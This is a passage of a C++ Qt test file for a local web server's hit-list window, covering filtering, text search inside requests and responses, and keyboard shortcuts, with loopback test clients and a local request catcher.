// Finding hits and taking them elsewhere: the filter bar, sorting, Next and
// Back within the filter, following new rows, the row menu, Copy as curl run
// for real, and HAR and CSV files checked by outside tools. The real main
// window on the offscreen platform with a live server and real clients.
#include "WindowFixture.h"
#include "CurlCommand.h"
#include "HarExport.h"
#include "HitDetailForm.h"
#include "HitFilterBar.h"
#include "HitFilterModel.h"
#include "HitTools.h"
#include "HitRowMenu.h"
#include "HitsSaver.h"
#include "TextFinder.h"
#include "HitListModel.h"
#include "Loopback.h"
#include "ModalAnswer.h"
#include "MainForm.h"
#include "QtDispatcher.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QDesktopServices>
#include <QDir>
#include <QFileDialog>
#include <QHeaderView>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QPlainTextEdit>
#include <QProcess>
#include <QScrollBar>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QLayout>
#include <QTest>
#include <QTimer>
#include <QToolButton>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <functional>
#include <future>
#include <memory>
#include <thread>

using dorvel::test::AddHit;
using dorvel::test::AnswerWith;
using dorvel::test::ClientHit;

using dorvel::test::ModalAnswer;
using dorvel::test::TempFolder;

namespace {

using Client = std::function<std::string(uint16_t port)>;

// The request is copied into the closure, because Run() calls the returned function on another
// thread and the string passed in is mostly a temporary that is gone by the end of the statement.
// A Client is given just the port, so the same value works for whichever port the form's server
// got.
Client Send(const std::string& request)
{
    return [request](uint16_t port) { return dorvel::test::Exchange(port, request); };
}

// Sends the request to the server at another loopback address than
// 127.0.0.1; returns what came back.
Client SendTo(const char* address, const std::string& request)
{
    // The request is copied, but the address is kept as a bare pointer, so it has to outlive the
    // call; a string literal does.
    return [address, request](uint16_t port) {
        // SOCK_CLOEXEC keeps the descriptor out of the shells and Python processes these tests
        // start. A child holding a copy would keep the connection open after close() here.
        const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in to {};
        to.sin_family = AF_INET;
        to.sin_port = htons(port);
        ::inet_pton(AF_INET, address, &to.sin_addr);
        // A failed connection comes back as text instead of an exception, so the caller's check on
        // the start of the reply fails and prints the reason.
        if (::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) != 0) {
            ::close(fd);
            return std::string("(no connection)");
        }
        dorvel::test::SendAll(fd, request);
        std::string reply = dorvel::test::RecvAll(fd);
        ::close(fd);
        return reply;
    };
}

// Connects and closes without sending a byte.
std::string SendNothing(uint16_t port)
{
    // Shutting down the sending side tells the server that no byte will come, while the receiving
    // side stays open, so an answer to the empty connection can still be read. A plain close would
    // lose it.
    const int fd = dorvel::test::ConnectLoopback(port);
    ::shutdown(fd, SHUT_WR);
    const std::string seen = dorvel::test::RecvAll(fd);
    dorvel::test::CloseFd(fd);
    return seen;
}

// A listener on 127.0.0.1 that takes one request whole (its head, then the
// body its Content-Length gives, or what comes within a short while) and
// answers "200 OK": what a curl command sends, byte for byte.
class RequestCatcher {
public:
    // The order matters: the socket listens before the port is read back and before the thread
    // starts. A client that connects as soon as the constructor returns is queued by the kernel,
    // even if Catch() has not reached its accept() yet.
    RequestCatcher()
    {
        fd_ = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in address {};
        address.sin_family = AF_INET;
        // The port is left at zero from the initializer, so bind() picks a free one and
        // getsockname() writes the chosen number back into the same structure. Tests can therefore
        // run side by side without agreeing on a port.
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        if (::bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 || ::listen(fd_, 4) != 0
            || ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
            throw std::runtime_error("no listener");
        port_ = ntohs(address.sin_port);
        // Started last, since the thread reads fd_ as soon as it runs. std::launch::async forces a
        // real thread; a deferred task would not run until Caught(), and by then curl would have
        // waited in vain for its answer.
        caught_ = std::async(std::launch::async, [this] { return Catch(); });
    }
    ~RequestCatcher()
    {
        ::shutdown(fd_, SHUT_RDWR);
        ::close(fd_);
    }
    uint16_t Port() const { return port_; }
    // Blocks until Catch() is done and moves the bytes out of the future, so it can be called once
    // for each catcher.
    std::string Caught() { return caught_.get(); }

private:
    // Takes one connection and collects bytes until the request is complete, the peer closes, or a
    // second passes with nothing new. Then it answers and returns what came, unparsed, so a test
    // can compare it byte for byte.
    std::string Catch()
    {
        // The wait for a client is bounded at 20 seconds. If the command under test never
        // connects, the test fails on the text returned here instead of hanging in accept().
        pollfd ready { fd_, POLLIN, 0 };
        if (::poll(&ready, 1, 20000) <= 0)
            return "(no connection)";
        const int client = ::accept(fd_, nullptr, nullptr);
        std::string got;
        char buffer[65536];
        for (;;) {
            // A request whose end cannot be told from its head still ends the loop: one second of
            // silence counts as the end of it.
            pollfd more { client, POLLIN, 0 };
            if (::poll(&more, 1, 1000) <= 0)
                break;
            const ssize_t received = ::recv(client, buffer, sizeof buffer, 0);
            if (received <= 0)
                break;
            got.append(buffer, static_cast<size_t>(received));
            // The search starts again from the front after each read, because the blank line may
            // be split between two reads. Until it is found, neither the length nor the start of
            // the body is known.
            const size_t headEnd = got.find("\r\n\r\n");
            if (headEnd == std::string::npos)
                continue;
            size_t length = 0;
            // The header is looked for in this exact spelling and only counts when it stands
            // before the blank line, so the same words inside a body are ignored. 16 is the length
            // of the name with its colon and space; stoul() stops at the CR after the digits.
            const size_t at = got.find("Content-Length: ");
            if (at != std::string::npos && at < headEnd)
                length = std::stoul(got.substr(at + 16));
            // Example: "GET / HTTP/1.0" followed by the blank line is 18 bytes with headEnd at 14,
            // and 14 + 4 + 0 is 18, so reading stops at once without the one-second wait.
            if (got.size() >= headEnd + 4 + length)
                break;
        }
        // curl needs a complete answer to exit with status 0, which the callers check. The zero
        // length lets it finish without waiting for a body.
        dorvel::test::SendAll(client, "HTTP/1.0 200 OK\r\nContent-Length: 0\r\n\r\n");
        ::close(client);
        return got;
    }

    int fd_ = -1;
    uint16_t port_ = 0;
    // Declared last, so it is destroyed first. The future of an async task waits in its destructor
    // for the task to end, so the thread cannot outlive the members it uses even when a test
    // returns before calling Caught().
    std::future<std::string> caught_;
};

// Runs a command in /bin/sh (bash for one that needs its $'...' words);
// returns its exit status.
int RunShell(const QString& command, bool bash = false)
{
    // The command is passed as one word after -c, so the shell does all of the quoting and
    // splitting, as it would for a pasted line. That is what the curl tests are about.
    QProcess shell;
    shell.start(bash ? QStringLiteral("/bin/bash") : QStringLiteral("/bin/sh"), { QStringLiteral("-c"), command });
    // False means the shell did not start or ran past 30 seconds. Both give -1, as a crash does
    // below, which no normal exit status (0 to 255) can equal.
    if (!shell.waitForFinished(30000))
        return -1;
    return shell.exitStatus() == QProcess::NormalExit ? shell.exitCode() : -1;
}

// Runs one of the test data scripts with Debian's Python; returns what it printed.
QByteArray RunPython(const QStringList& arguments, int* status)
{
    // Standard error is appended to standard output so that a failing script's message appears in
    // the test's own failure text. Callers that parse the result as JSON thus rely on a successful
    // script writing nothing to standard error.
    QProcess python;
    python.start(QStringLiteral("/usr/bin/python3"), arguments);
    python.waitForFinished(60000);
    *status = python.exitStatus() == QProcess::NormalExit ? python.exitCode() : -1;
    return python.readAllStandardOutput() + python.readAllStandardError();
}

QString DataFile(const char* name)
{
    // The folder macro has to be a string literal: it is joined to the slash at compile time,
    // inside QStringLiteral.
    return QStringLiteral(DORVEL_TEST_DATA_DIR "/") + QLatin1String(name);
}

// A row as the engine will hand it over with its raw request.
THitRow RowWithRequest(const std::string& request, const std::string& path = "a.htm")
{
    // Builds the row by hand, with no server or client involved, so a test can use requests no
    // real client would send. The request goes in as raw bytes; std::string keeps zero bytes and
    // bytes that are not UTF-8.
    THitRow row;
    row.Time = QStringLiteral("2026/12/15 12:00:00");
    row.Hit = ClientHit(5, "client", path, "", "", "", 1765800000000, request);
    return row;
}

// A control character a terminal may act on when it is pasted: C0 (TAB,
// CR and LF included), DEL or C1.
bool HoldsControl(const QString& text)
{
    // Works on UTF-16 units, so it sees characters and not the bytes that encode them: U+009B is
    // caught, while an e with an acute accent (U+00E9) passes although its UTF-8 form holds a byte
    // from 0x80 to 0xBF.
    return std::any_of(text.begin(), text.end(), [](QChar c) { return c < u' ' || (c >= u'\x7f' && c <= u'\x9f'); });
}

// Receives what QDesktopServices::openUrl is asked to open.
class UrlCatcher : public QObject {
    Q_OBJECT
public:
    QList<QUrl> Urls;
public slots:
    // Qt calls this through the meta-object, by the name given to setUrlHandler(). It has to
    // remain a slot, and a new name must be changed in that string too, which the compiler does
    // not check.
    void Open(const QUrl& url) { Urls.append(url); }
};

// Bytes of a literal, NUL bytes included.
template <size_t N>
QByteArray Bytes(const char (&text)[N])
{
    // N counts the terminating zero the compiler adds, hence N - 1: a literal of a, zero, b has N
    // = 4 and gives 3 bytes. Building a QByteArray from a bare pointer would stop at the first
    // zero.
    return QByteArray(text, N - 1);
}

// One row for AddHits() to make. The tests fill it by position in braces, so the order of the
// fields matters, and a new field belongs at the end with a default, as Method has.
struct Hit {
    int Number;
    const char* Host;
    const char* Path;
    // Milliseconds since the epoch, while TimeUs below is in microseconds. The header sorting test
    // uses small numbers here, since only their order counts.
    int64_t AcceptedMs;
    // The code as text, put between the protocol version and a reason word to form a status line:
    // "404" becomes "HTTP/1.0 404 X".
    const char* Status;
    uint64_t Bytes;
    int64_t TimeUs;
    const char* Method = "GET";
};

} // namespace

Q_DECLARE_METATYPE(Client)

class HitListToolsTests : public QObject, private dorvel::test::WindowFixture {
    Q_OBJECT
private slots:
    // Qt Test runs init() before and cleanup() after each test function, and again for each row of
    // its data table. Rows therefore share no window, and a row can add hits or leave switches on
    // without touching the next.
    void init();
    void cleanup();

    // Qt Test pairs a slot ending in _data with the slot of the same name without it: the first
    // fills the table, the second runs once for each row and reads it with QFETCH. Renaming one
    // without the other leaves the test without its table.
    void FilterShowsMatchingRowsAndCounts_data();
    void FilterShowsMatchingRowsAndCounts();
    void TextFinderFindsWhatQStringFinds_data();
    void TextFinderFindsWhatQStringFinds();
    void InsideSearchLooksInHeadsAndBodies_data();
    void InsideSearchLooksInHeadsAndBodies();
    void FindKeyFocusesAndEscapeClears();
    void HeaderClicksSortAndReturnToHitOrder_data();
    void HeaderClicksSortAndReturnToHitOrder();
    void NextAndBackStayWithinTheFilter();
    void ListFollowsNewRowsOnlyAtItsBottomInHitOrder();
    void CopyRowsGivesTheSelectionTabSeparated();
    void RowMenuOffersWhatTheRowAllows();
    void CurlCommandSendsTheSameBytes_data();
    void CurlCommandSendsTheSameBytes();
    void CurlCommandSaysWhatDiffers_data();
    void CurlCommandSaysWhatDiffers();
    void CurlCommandReplaysALiveHit();
    void CurlCommandOnTheClipboardIsSafeToPaste();
    void SavedHarMatchesTheFormatAndLoadsBack();
    void HarSaysWhereEachClientConnectedAndWhatItsFormHeld();
    void HarGivesAFilesBodyAsItWentOutOrSaysTheFileChanged();
    void ASessionSavedInTheServedFolderIsNeverServed();
    void SavedCsvReadsBackWithPythonsCsv();
    void CsvCellsNeverStartAFormula();
    void SavingALargeSessionKeepsServing();

private:
    void StartForm();
    std::string Run(const Client& client);
    // The session every filter row is checked against, from real clients.
    void MakeSession();
    // Rows added directly with the accept times, answers and numbers given.
    void AddHits(const std::vector<Hit>& hits);
    THitTools* List() const { return form_->HitList(); }
    // The hit numbers of the rows the view shows, in shown order.
    QStringList ShownHits() const;
    // The rows the view shows by what was asked: "page.htm", "echo.dll?a=1";
    // "-" for a connection that sent nothing. Hit numbers are the counter's
    // value when the record is made, which may repeat under way.
    QStringList ShownPaths() const;
    void WaitForAnswers();
    QString SaveThroughTheMenu(const QString& name);

};

void HitListToolsTests::init()
{
    InitWindow();
}

void HitListToolsTests::cleanup()
{
    CleanupWindow();
}

// Hides the fixture's function of the same name, adding that the window has to be shown: keys,
// clicks and row positions need a visible form. A QVERIFY that fails here returns from this helper
// alone; the failure is recorded, but the calling test goes on.
void HitListToolsTests::StartForm()
{
    WindowFixture::StartForm();
    QVERIFY(ShowForm());
}

// Runs a client on a second thread and keeps this thread's event loop turning until it is done, so
// that whatever the server hands to the window is processed meanwhile. Calling the client directly
// would hold the window still for the whole exchange.
std::string HitListToolsTests::Run(const Client& client)
{
    // Read on this thread before the other one starts, so the client thread does not touch the
    // form.
    const uint16_t port = form_->ServerPort();
    auto reply = std::async(std::launch::async, [&client, port] { return client(port); });
    // The Qt macros contain a bare return, which does not compile in a function that returns a
    // string; the lambda gives them a void function to return from. After a timeout the failure is
    // recorded, and get() below still waits for the client to end.
    [&] { QTRY_VERIFY_WITH_TIMEOUT(reply.wait_for(std::chrono::seconds(0)) == std::future_status::ready, 30000); }();
    return reply.get();
}

void HitListToolsTests::WaitForAnswers()
{
    // Every client's row has its answer, and the view knows every row.
    QTRY_VERIFY_WITH_TIMEOUT(
        [this] {
            // Row 0 is left out because in a fresh session it is the Startup row, which no client
            // made and which gets no answer. The condition runs again on each try, so rows added
            // while waiting are looked at too.
            for (int row = 1; row < form_->Feed().Rows()->Count(); ++row)
                if (!form_->Feed().Rows()->Row(row).Hit.Answer)
                    return false;
            // Count() covers the rows held and rowCount() those the view has been told of. They
            // differ while new rows wait to be shown, and a test that read the view then would
            // miss the last ones.
            return form_->Feed().Rows()->rowCount() == form_->Feed().Rows()->Count();
        }(),
        20000);
}

// Builds a fixed list that other tests address by row number: 0 Startup, 1 page.htm, 2
// missing.htm, 3 the echo.dll query, 4 the POST, 5 tool.exe, 6 the empty connection. Each Run()
// ends before the next begins, which fixes the order. A request added in the middle would shift
// those numbers.
void HitListToolsTests::MakeSession()
{
    folder_->Write("page.htm", "<p>page</p>");
    for (const char* extension : { "echo.dll" })
        std::filesystem::copy_file(std::filesystem::path(DORVEL_EXTENSIONS_DIR) / extension,
                                   std::filesystem::path(folder_->Path()) / extension);
    const std::string tool = folder_->Write("tool.exe", "#!/bin/sh\nexit 0\n");
    // The server starts this script as a program, which needs the execute permission on the file.
    std::filesystem::permissions(tool, std::filesystem::perms::owner_all);
    StartForm();
    Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\nX-Probe: Find-Me\r\n\r\n"));
    Run(Send("GET /missing.htm HTTP/1.0\r\nHost: h\r\n\r\n"));
    Run(Send("GET /echo.dll?a=1 HTTP/1.0\r\nHost: h\r\n\r\n"));
    Run(Send("POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: application/x-www-form-urlencoded\r\n"
             "Content-Length: 8\r\n\r\nname=Zed"));
    Run(Send("GET /tool.exe HTTP/1.0\r\nHost: h\r\n\r\n"));
    Run(SendNothing);
    // Startup and the six connections above. The count is checked before waiting for answers, so a
    // lost connection shows up as a wrong number and not as a timeout.
    QCOMPARE(form_->Feed().Rows()->Count(), 7);
    WaitForAnswers();
}

// Fills the list through the feed instead of the network, so that accept times, sizes and
// durations are exact. Each hit is added first and its answer posted afterwards under the key
// AddHit() returned, as two separate steps.
void HitListToolsTests::AddHits(const std::vector<Hit>& hits)
{
    StartForm();
    // Removes the Startup row, so the list holds exactly the hits given and the comparison of
    // counts below comes out even.
    dorvel::test::Widget<QAction>(*form_, "ClearLog1")->trigger();
    for (const Hit& hit : hits) {
        const dorvel::HitKey key = form_->Feed().AddHit(ClientHit(hit.Number, hit.Host, hit.Path, "", "", "", hit.AcceptedMs,
                                                           std::string(hit.Method) + " /" + hit.Path + " HTTP/1.0\r\n\r\n"));
        dorvel::HitAnswer answer = AnswerWith(std::string("HTTP/1.0 ") + hit.Status + " X");
        answer.Bytes = hit.Bytes;
        answer.Time = std::chrono::microseconds(hit.TimeUs);
        form_->Feed().PostHitAnswer(key, std::move(answer));
    }
    QTRY_COMPARE(form_->Feed().Rows()->rowCount(), static_cast<int>(hits.size()));
    WaitForAnswers();
}

// Reads through the view's own model, which filters and sorts, and not through the feed's rows.
// The result is what is on the screen, in that order; column 1 holds the hit number.
QStringList HitListToolsTests::ShownHits() const
{
    QStringList hits;
    const QAbstractItemModel* shown = dorvel::test::Widget<QTableView>(*form_, "ListView1")->model();
    for (int row = 0; row < shown->rowCount(); ++row)
        hits << shown->index(row, 1).data().toString();
    return hits;
}

QStringList HitListToolsTests::ShownPaths() const
{
    QStringList paths;
    const QAbstractItemModel* shown = dorvel::test::Widget<QTableView>(*form_, "ListView1")->model();
    for (int row = 0; row < shown->rowCount(); ++row) {
        const QString path = shown->index(row, 3).data().toString();
        const QString data = shown->index(row, 4).data().toString();
        // Column 3 is the path and column 4 the data, whether it came as a query or as a posted
        // body. So a GET of echo.dll?a=1 and a POST of name=Zed have the same form here, and a row
        // with a path but no data gives the path alone.
        paths << (path.isEmpty() ? QStringLiteral("-") : data.isEmpty() ? path : path + u'?' + data);
    }
    return paths;
}

void HitListToolsTests::FilterShowsMatchingRowsAndCounts_data()
{
    // The session: Startup, page.htm (200, X-Probe: Find-Me), missing.htm
    // (404), echo.dll?a=1 (200), a POST to echo.dll of name=Zed (200),
    // tool.exe (a program started, no status), a connection that sent
    // nothing (a failure, 500).
    QTest::addColumn<QString>("text");
    // The switches to press, named by the start of their labels, and the paths then expected, in
    // hit order. Several switches of one group widen the result (2xx or 4xx gives four rows),
    // while text and different groups narrow each other.
    QTest::addColumn<QStringList>("switches");
    QTest::addColumn<QStringList>("hits");
    const QStringList none;
    const QString startup = "Startup", page = "page.htm", missing = "missing.htm", query = "echo.dll?a=1",
                  post = "echo.dll?name=Zed", tool = "tool.exe", empty = "-";
    QTest::newRow("no filter") << "" << none << QStringList { startup, page, missing, query, post, tool, empty };
    QTest::newRow("path") << "page.HTM" << none << QStringList { page };
    QTest::newRow("header, other case") << "find-me" << none << QStringList { page };
    QTest::newRow("posted data") << "zED" << none << QStringList { post };
    QTest::newRow("query") << "a=1" << none << QStringList { query };
    QTest::newRow("answer column") << "404" << none << QStringList { missing };
    // The words come from the Error column of the connection that sent nothing. This row shows
    // that the text box searches that column as well as the path and data.
    QTest::newRow("error text") << "out of bounds" << none << QStringList { empty };
    QTest::newRow("no match") << "nowhere" << none << QStringList {};
    // Both a 404 answer and a failed request count as errors. tool.exe, which has no status at
    // all, does not, and neither does Startup.
    QTest::newRow("errors only") << "" << QStringList { "Errors" } << QStringList { missing, empty };
    QTest::newRow("2xx") << "" << QStringList { "2xx" } << QStringList { page, query, post };
    QTest::newRow("4xx") << "" << QStringList { "4xx" } << QStringList { missing };
    QTest::newRow("5xx") << "" << QStringList { "5xx" } << QStringList { empty };
    QTest::newRow("2xx or 4xx") << "" << QStringList { "2xx", "4xx" } << QStringList { page, missing, query, post };
    QTest::newRow("3xx") << "" << QStringList { "3xx" } << QStringList {};
    // missing.htm is among the files although there is none on disk: the kind follows how the
    // server treated the request, not whether it succeeded.
    QTest::newRow("files") << "" << QStringList { "File" } << QStringList { page, missing };
    QTest::newRow("extensions") << "" << QStringList { "Extension" } << QStringList { query, post };
    QTest::newRow("programs") << "" << QStringList { "Program" } << QStringList { tool };
    QTest::newRow("files or extensions") << "" << QStringList { "File", "Extension" } << QStringList { page, missing, query, post };
    QTest::newRow("hide empty") << "" << QStringList { "Hide empty" } << QStringList { startup, page, missing, query, post, tool };
    QTest::newRow("errors, empty hidden") << "" << QStringList { "Errors", "Hide empty" } << QStringList { missing };
    QTest::newRow("text, kind and status") << "echo" << QStringList { "Extension", "2xx" } << QStringList { query, post };
    QTest::newRow("text against a switch") << "page" << QStringList { "4xx" } << QStringList {};
}

void HitListToolsTests::FilterShowsMatchingRowsAndCounts()
{
    QFETCH(QString, text);
    QFETCH(QStringList, switches);
    QFETCH(QStringList, hits);
    MakeSession();
    THitFilterBar* bar = List()->Bar();
    QCOMPARE(bar->CountLabel->text(), QStringLiteral("7 of 7 hits"));
    // Typed and clicked as the operator does.
    bar->TextEdit->setFocus();
    QTest::keyClicks(bar->TextEdit, text);
    for (const QString& name : switches) {
        // Two of the switches are buttons on the bar and are clicked directly. For the other names
        // button is null, the branch is skipped, and the name is looked up among the menu items
        // below.
        if (QToolButton* button = name == "Errors" ? bar->ErrorsSwitch : name == "Hide empty" ? bar->HideEmptySwitch : nullptr) {
            QTest::mouseClick(button, Qt::LeftButton);
            QVERIFY(button->isChecked());
            continue;
        }
        QAction* item = nullptr;
        // The mnemonic mark is removed before comparing, since the menu text contains it and the
        // names in the table do not. A name found in neither group leaves item null, which fails
        // just below with the name in the message.
        for (QAction* candidate : bar->StatusSwitches)
            item = candidate->text().remove(u'&').startsWith(name) ? candidate : item;
        for (QAction* candidate : bar->KindSwitches)
            item = candidate->text().remove(u'&').startsWith(name) ? candidate : item;
        QVERIFY2(item, qPrintable(name));
        item->trigger();
        QVERIFY(item->isChecked());
    }
    QCOMPARE(ShownPaths(), hits);
    QCOMPARE(bar->CountLabel->text(), QStringLiteral("%1 of 7 hits").arg(hits.size()));
    // The README's picture of the bar in use, when asked for.
    if (qEnvironmentVariableIsSet("DORVEL_SCREENSHOT") && QTest::currentDataTag() == QByteArray("text, kind and status"))
        QVERIFY(form_->grab().save(qEnvironmentVariable("DORVEL_SCREENSHOT")));
    // A new hit is filtered as it comes; the total grows either way.
    Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\nX-Probe: Find-Me\r\n\r\n"));
    WaitForAnswers();
    // Which of the two results is right depends on the row: "find-me" gains the new page.htm while
    // "404" stays as it was. In both cases the label has to agree with the rows shown and with a
    // total of 8.
    QVERIFY(ShownPaths() == hits || ShownPaths() == hits + QStringList { "page.htm" });
    QTRY_COMPARE(bar->CountLabel->text(), QStringLiteral("%1 of 8 hits").arg(ShownPaths().size()));
}

void HitListToolsTests::TextFinderFindsWhatQStringFinds_data()
{
    // Bytes to search, text to look for, and whether it is there. The cases aim at where a byte
    // search can go wrong: matches at either end, partial matches that overlap the real one, zero
    // bytes, broken UTF-8 and letters outside ASCII.
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("found");
    QTest::newRow("at the start") << QByteArray("Content-Type: x") << "content" << true;
    QTest::newRow("at the end") << QByteArray("Content-Type: image/JPEG") << "image/jpeg" << true;
    QTest::newRow("whole") << QByteArray("abc") << "ABC" << true;
    QTest::newRow("longer than the bytes") << QByteArray("ab") << "abc" << false;
    // The first two letters match at several places before the real match at the end. A search
    // that moves on by too much after a failed try would jump over it.
    QTest::newRow("a repeat before the match") << QByteArray("aaaaab") << "aab" << true;
    QTest::newRow("last letter often, never the rest") << QByteArray("xbxbxbxb") << "ab" << false;
    QTest::newRow("one letter, other case") << QByteArray("xyZ") << "z" << true;
    QTest::newRow("one byte, none") << QByteArray("xyz") << "q" << false;
    // The explicit length of 5 keeps the bytes after the zero; without it the array would end
    // after the first letter and the text could not be found.
    QTest::newRow("across a zero byte") << QByteArray("a\0b=1", 5) << "b=1" << true;
    // These characters differ from the brackets and backslash by the same single bit (0x20) that
    // separates upper from lower case in ASCII. A search that folded case by setting that bit on
    // every byte would report a match here.
    QTest::newRow("letters only fold") << QByteArray("[\\]") << "{|}" << false;
    // Both letters are two bytes in UTF-8 and differ in the second, 9C against BC. Folding ASCII
    // letters alone would miss the match.
    QTest::newRow("not ASCII, other case") << QByteArray("Gr\xc3\x9c\x6e") << QString::fromUtf8("gr\xc3\xbcn") << true;
    QTest::newRow("bytes that are not UTF-8") << QByteArray("\xff\xfePOST") << "post" << true;
    QTest::newRow("no text") << QByteArray("abc") << "" << true;
}

void HitListToolsTests::TextFinderFindsWhatQStringFinds()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, text);
    QFETCH(bool, found);
    QCOMPARE(TTextFinder(text).In(std::string_view(bytes.constData(), static_cast<size_t>(bytes.size()))), found);
    // The same question put to Qt over the decoded text. It ties the finder to Qt's own search
    // without regard to case and also checks the expected values in the table.
    QCOMPARE(QString::fromUtf8(bytes).contains(text, Qt::CaseInsensitive), found);
}

void HitListToolsTests::InsideSearchLooksInHeadsAndBodies_data()
{
    // The session: Startup, page.htm (text/html, "<p>page</p>"), photo.jpg
    // (image/jpeg, a JPEG's bytes), a POST to echo.dll of a form, a PUT to
    // echo.dll whose body no column shows.
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("inside");
    QTest::addColumn<QStringList>("hits");
    const QString startup = "Startup", page = "page.htm", photo = "photo.jpg", post = "echo.dll?name=Zed&Token=QX-77",
                  put = "echo.dll";
    QTest::newRow("answer head of a file") << "image/jpeg" << true << QStringList { photo };
    QTest::newRow("answer head, switch off") << "image/jpeg" << false << QStringList {};
    QTest::newRow("answer head, other case") << "IMAGE/JPEG" << true << QStringList { photo };
    // The PUT's body appears in none of the columns, as the plain echo.dll in the expected rows
    // shows, so it can be found with the inside switch on and not with it off.
    QTest::newRow("bytes of a PUT body") << "needle-BYTES-77" << true << QStringList { put };
    QTest::newRow("bytes of a PUT body, switch off") << "needle-BYTES-77" << false << QStringList {};
    QTest::newRow("bytes of a POST body") << "&token=qx-7" << true << QStringList { post };
    // The words are part of what echo.dll answers, so both requests to it match, although neither
    // client sent them.
    QTest::newRow("answer body") << "control BLOCK:" << true << QStringList { post, put };
    QTest::newRow("answer body, switch off") << "control BLOCK:" << false << QStringList {};
    // A served file's body is the file, which the row does not keep: reading
    // every file at each keystroke would hold the window.
    QTest::newRow("a served file's body") << "<p>PAGE</p>" << true << QStringList {};
    QTest::newRow("request line's version") << "http/1.1" << true << QStringList { put };
    QTest::newRow("no match") << "nowhere-at-all" << true << QStringList {};
    QTest::newRow("no text") << "" << true << QStringList { startup, page, photo, post, put };
}

void HitListToolsTests::InsideSearchLooksInHeadsAndBodies()
{
    QFETCH(QString, text);
    QFETCH(bool, inside);
    QFETCH(QStringList, hits);
    folder_->Write("page.htm", "<p>page</p>");
    // The explicit length is needed because the bytes include zeros, one of them the last; without
    // it the string would end after the first four.
    folder_->Write("photo.jpg", std::string("\xff\xd8\xff\xe0\x00\x10JFIF\x00", 11));
    std::filesystem::copy_file(std::filesystem::path(DORVEL_EXTENSIONS_DIR) / "echo.dll",
                               std::filesystem::path(folder_->Path()) / "echo.dll");
    StartForm();
    Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\n\r\n"));
    Run(Send("GET /photo.jpg HTTP/1.0\r\nHost: h\r\n\r\n"));
    Run(Send("POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: application/x-www-form-urlencoded\r\n"
             "Content-Length: 20\r\n\r\nname=Zed&Token=QX-77"));
    Run(Send("PUT /echo.dll HTTP/1.1\r\nHost: h\r\nContent-Length: 15\r\n\r\nNeedle-Bytes-77"));
    WaitForAnswers();
    THitFilterBar* bar = List()->Bar();
    QCOMPARE(bar->CountLabel->text(), QStringLiteral("5 of 5 hits"));
    bar->TextEdit->setFocus();
    QTest::keyClicks(bar->TextEdit, text);
    // The switch in the text box answers Alt+I.
    if (inside)
        QTest::keyClick(form_.get(), Qt::Key_I, Qt::AltModifier);
    QTRY_COMPARE(bar->InsideSwitch->isChecked(), inside);
    QCOMPARE(ShownPaths(), hits);
    QCOMPARE(bar->CountLabel->text(), QStringLiteral("%1 of 5 hits").arg(hits.size()));
    // The README's picture of the switch in use, when asked for.
    if (qEnvironmentVariableIsSet("DORVEL_SCREENSHOT_INSIDE") && QTest::currentDataTag() == QByteArray("answer head of a file"))
        QVERIFY(form_->grab().save(qEnvironmentVariable("DORVEL_SCREENSHOT_INSIDE")));
    // A new hit is looked inside as it comes, and counted.
    Run(Send("GET /photo.jpg HTTP/1.0\r\nHost: h\r\n\r\n"));
    WaitForAnswers();
    // True for the rows whose filter lets a second photo.jpg through: the two spellings of its
    // content type, and no text at all. With the switch off, the content type is not searched, so
    // nothing is added.
    const bool more = inside && (text == "image/jpeg" || text == "IMAGE/JPEG" || text.isEmpty());
    QCOMPARE(ShownPaths(), more ? hits + QStringList { "photo.jpg" } : hits);
    QTRY_COMPARE(bar->CountLabel->text(), QStringLiteral("%1 of 6 hits").arg(ShownPaths().size()));
    // Escape turns the switch off with the rest.
    QTest::keyClick(bar->TextEdit, Qt::Key_Escape);
    QVERIFY(!bar->InsideSwitch->isChecked());
    QCOMPARE(bar->CountLabel->text(), QStringLiteral("6 of 6 hits"));
}

void HitListToolsTests::FindKeyFocusesAndEscapeClears()
{
    MakeSession();
    THitFilterBar* bar = List()->Bar();
    // Focus is put on the list first, so that finding it in the text box afterwards proves the key
    // moved it there.
    dorvel::test::Widget<QTableView>(*form_, "ListView1")->setFocus();
    QTest::keyClick(form_.get(), Qt::Key_F, Qt::ControlModifier);
    QTRY_VERIFY(bar->TextEdit->hasFocus());
    QTest::keyClicks(bar->TextEdit, QStringLiteral("echo"));
    // Switches answer their Alt key; the status menu its digit.
    QTest::keyClick(form_.get(), Qt::Key_H, Qt::AltModifier);
    QTRY_VERIFY(bar->HideEmptySwitch->isChecked());
    // The menu runs its own loop: its key is pressed from within it.
    QMenu* statusMenu = bar->StatusButton->menu();
    // Tries again every 10 ms until the menu is open, then presses the key once and stops. It
    // refers to itself by reference, so it has to stay in scope until then; tying the timers to
    // the menu cancels them if the menu is destroyed.
    std::function<void()> pressTwo = [&] {
        if (statusMenu->isVisible())
            QTest::keyClick(statusMenu, Qt::Key_2);
        else
            QTimer::singleShot(10, statusMenu, pressTwo);
    };
    QTimer::singleShot(10, statusMenu, pressTwo);
    // Has to come after the timer is armed: the open menu holds this call in its own event loop,
    // so a key press written on the next line would not run until the menu had closed.
    QTest::keyClick(form_.get(), Qt::Key_S, Qt::AltModifier);
    QTRY_VERIFY(bar->StatusSwitches[0]->isChecked());
    QTRY_VERIFY(!statusMenu->isVisible());
